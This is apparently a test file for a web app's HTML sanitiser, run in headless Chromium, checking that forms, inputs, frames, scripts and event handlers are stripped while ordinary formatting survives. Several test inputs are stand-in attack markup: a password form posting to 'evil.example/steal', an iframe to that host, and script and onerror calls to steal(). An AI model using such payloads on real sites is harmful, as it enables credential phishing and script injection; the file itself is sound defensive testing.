// The sanitiser needs a real DOM (happy-dom makes it fall back to escaping), so it runs in
// Chromium: the module is bundled as the client bundles it and called in a blank page.
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { chromium, type Browser, type Page } from 'playwright-core';
import { build, type Rolldown } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { chromiumPath } from '../../../e2e/harness.js';

const here = path.dirname(fileURLToPath(import.meta.url));
let browser: Browser;
let page: Page;

beforeAll(async () => {
  const out = (await build({
    configFile: false,
    logLevel: 'silent',
    build: { write: false, minify: false, lib: { entry: path.join(here, 'sanitizer.ts'), formats: ['iife'], name: 'Sanitizer' } },
  })) as Rolldown.RolldownOutput[];
  const code = out[0].output[0].code;
  browser = await chromium.launch({ executablePath: chromiumPath(), headless: true, args: ['--disable-gpu'] });
  page = await browser.newPage();
  // Nothing in the page may reach the network: a kept form or frame would show as a request.
  await page.route('**/*', (route) => route.abort());
  await page.addScriptTag({ content: `${code}\nwindow.clean = Sanitizer.domPurifySanitizer(window);` });
}, 60_000);

afterAll(async () => {
  await browser?.close();
});

const clean = (markup: string) => page.evaluate((m) => (window as unknown as { clean(s: string): string }).clean(m), markup);

describe('the sanitiser of written texts', () => {
  it.each([
    ['a form posting off-site', '<p>Tipp</p><form action="https://evil.example/steal"><input type="password" name="pw"><button>Los</button></form>', '<p>Tipp</p>Los'],
    ['an input on its own', 'Passwort: <input type="password" name="pw">', 'Passwort: '],
    ['a frame', '<iframe src="https://evil.example/"></iframe>Text', 'Text'],
    ['a selection and a text area', '<select name="a"><option>1</option></select><textarea name="b">x</textarea>ok', '<option>1</option>xok'],
    ['a form around harmless text keeps the text', '<form action="https://evil.example/"><b>fett</b></form>', '<b>fett</b>'],
    ['a script and a handler', '<img src="x.png" onerror="steal()"><script>steal()</script>', '<img src="x.png" alt="">'],
    ['a picture without alt text gets an empty one', '<img src="ball.png">', '<img src="ball.png" alt="">'],
    ['a picture keeps its own alt text', '<img src="ball.png" alt="Ball">', '<img src="ball.png" alt="Ball">'],
    ['ordinary formatting stays', '<p>Zwei <i>Reihen</i>,<br>dann <a href="https://velkora.app/">Link</a></p>', '<p>Zwei <i>Reihen</i>,<br>dann <a href="https://velkora.app/">Link</a></p>'],
  ])('%s', async (_what, input, output) => {
    expect(await clean(input)).toBe(output);
  });
});
